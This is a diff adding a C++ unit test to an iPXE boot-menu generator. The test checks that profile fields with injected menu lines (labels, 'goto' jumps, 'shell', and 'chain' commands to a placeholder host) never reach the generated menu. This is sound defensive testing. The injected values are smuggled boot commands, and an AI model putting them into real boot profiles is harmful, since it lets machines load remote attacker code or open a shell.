@@ -6,6 +6,7 @@
 #include <sstream>
 
 #include "errors.h"
+#include "menu_check.h"
 #include "support.h"
 
 using vardeen::BootEntry;
@@ -523,6 +524,65 @@ TEST_F(MenuTest, EveryRecipeLineFailsToTheFailureLabel) {
   EXPECT_NE(menu.find("\n:failed\necho\necho Boot fejlede - se loggen i Vardeen-webgraensefladen.\n"
                       "prompt Tryk en tast for at vende tilbage til menuen...\ngoto start\n"),
             std::string::npos);
+}
+
+// Profiles that did not come from detection, with names that would write
+// lines of their own (labels that come first, jumps, commands), among
+// enough entries that img1 and img10 both exist, beside hostile titles and
+// arguments. Each such profile gets the whole-image line; every label stays
+// unique and every other entry keeps its recipe and the default.
+TEST_F(MenuTest, HostileProfilePathsNeverReachTheMenu) {
+  auto with = [](Json p, const char* key, Json value) {
+    p[key] = std::move(value);
+    return p;
+  };
+  const Json DEBIAN = {{"os", "debian-live"},
+                       {"label", "Debian / Kali live"},
+                       {"kernel", "live/vmlinuz"},
+                       {"initrds", {"live/initrd.img"}},
+                       {"squashfs", "live/filesystem.squashfs"}};
+  const std::vector<Json> hostile = {
+      with(CASPER, "kernel", "casper/vmlinuz\n:img0\nchain http://198.51.100.7/x"),
+      with(CASPER, "casper_dir", "casper\n:img1\ngoto img0"),
+      with(CASPER, "initrds", {"casper/initrd", "casper/initrd ${net0/mac}"}),
+      with(DEBIAN, "squashfs", "live/fs || goto img0"),
+      with(WINDOWS, "bcd", "boot/bcd\n:img10"),
+      with(WINDOWS, "sdi", "boot/boot.sdi #"),
+      with(CASPER, "shim", "efi/boot/bootx64.efi\nshell"),
+  };
+  config({{"default_image", "ubuntu.iso"}, {"menu_timeout", 30}});
+  std::vector<BootEntry> entries;
+  for (int round = 0; round < 2; ++round)
+    for (const auto& p : hostile)
+      entries.push_back({"h" + std::to_string(entries.size()) + ".iso", p, settings()});
+  entries.push_back(
+      {"titled.iso", CASPER,
+       settings({{"title", "Titel\n:img0\ngoto img1"}, {"args", "quiet\n:img0\nchain http://x/y"}})});
+  entries.push_back({"debian.iso", DEBIAN, settings()});
+  entries.push_back({"ubuntu.iso", CASPER, settings()});
+  const std::string menu = vardeen::menu_script(entries, *cfg, BASE, "10.0.0.5");
+  const auto shape = menu_check::menu_shape(menu);
+  menu_check::expect_sound(shape);
+  EXPECT_EQ(shape.default_choice, "img" + std::to_string(entries.size() - 1));
+  EXPECT_EQ(shape.choices.size(), entries.size() + 3);  // and local, shell, reboot
+  for (size_t i = 0; i + 3 < entries.size(); ++i) {
+    SCOPED_TRACE(entries[i].profile.dump());
+    const std::string& name = entries[i].name;
+    EXPECT_EQ(shape.blocks.at("img" + std::to_string(i)),
+              (std::vector<std::string>{"echo Starter " + name + " ...",
+                                        "sanboot --no-describe " + BASE + "/iso/" + name + " || goto failed",
+                                        "boot || goto failed", ""}));
+  }
+  // The recipes that stay are the ones their profiles make, line for line.
+  for (size_t i = entries.size() - 3; i < entries.size(); ++i) {
+    SCOPED_TRACE(entries[i].name);
+    const auto& block = shape.blocks.at("img" + std::to_string(i));
+    const auto recipe = vardeen::boot_lines(entries[i].name, entries[i].profile, entries[i].settings, BASE);
+    ASSERT_EQ(block.size(), recipe.size() + 3);
+    EXPECT_EQ(block[1], recipe[0] + " || goto failed");
+  }
+  EXPECT_EQ(shape.blocks.at("img" + std::to_string(entries.size() - 3))[0],
+            "echo Starter Titel_:img0_goto img1 ...");
 }
 
 }  // namespace
